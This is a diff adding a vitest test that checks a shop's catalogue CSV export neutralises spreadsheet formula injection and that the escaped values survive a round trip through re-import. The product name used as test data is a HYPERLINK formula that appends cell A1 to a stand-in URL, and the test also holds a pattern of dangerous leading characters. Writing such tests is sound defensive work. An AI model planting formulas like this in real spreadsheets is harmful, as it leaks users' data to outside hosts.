@@ -1,14 +1,16 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { parse } from 'csv-parse/sync';
 import { addTestCatalogue } from './fixtures.ts';
 import { startTestServer, type TestServer } from './helpers.ts';
 import { signedInOwner } from './owner-helpers.ts';
 
 let server: TestServer;
 let owner: string;
+let hiking: number;
 
 beforeAll(async () => {
   server = await startTestServer();
-  await addTestCatalogue(server.ctx);
+  hiking = (await addTestCatalogue(server.ctx)).categories.hiking;
   owner = (await signedInOwner(server)).token;
 });
 afterAll(() => server.close());
@@ -133,5 +135,52 @@ describe('importing the catalogue from CSV', () => {
     );
     expect(after.stock_quantity).toBe(10);
     expect(after.short_description).toBe(detail.short_description);
+  });
+});
+
+describe('exporting the catalogue for a spreadsheet', () => {
+  it('writes cells a spreadsheet would run as formulas as text, and reads them back as they were', async () => {
+    const name = '=HYPERLINK("http://example.com/?"&A1,"Kapa")';
+    const short = '+1 tip: @SUM(A1:A9) -- ne pozabi';
+    const made = await server.api('POST', '/api/admin/products', {
+      token: owner,
+      body: {
+        name,
+        slug: 'formula-kapa',
+        type: 'simple',
+        regular_price: '9.90',
+        stock_quantity: 2,
+        categories: [hiking],
+        short_description: short,
+        description: "'-hand-written apostrophe",
+      },
+    });
+    expect(made.status, JSON.stringify(made.body)).toBe(201);
+    const exportCsv = () =>
+      fetch(`${server.baseUrl}/api/admin/catalogue/export`, {
+        headers: { authorization: `Bearer ${owner}` },
+      }).then((r) => r.text());
+
+    const csv = await exportCsv();
+    const rows = parse(csv, { columns: true }) as Record<string, string>[];
+    const row = rows.find((r) => r.slug === 'formula-kapa')!;
+    expect([row.name, row.short_description, row.description]).toEqual([
+      `'${name}`,
+      `'${short}`,
+      `''-hand-written apostrophe`,
+    ]);
+    for (const r of rows) {
+      for (const cell of Object.values(r)) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+    }
+
+    const res = await importCsv(csv);
+    expect(res.status, JSON.stringify(res.body)).toBe(200);
+    const after = (await server.api('GET', `/api/products/${made.body.id}`)).body;
+    expect([after.name, after.short_description, after.description]).toEqual([
+      name,
+      short,
+      "'-hand-written apostrophe",
+    ]);
+    expect(await exportCsv()).toBe(csv);
   });
 });
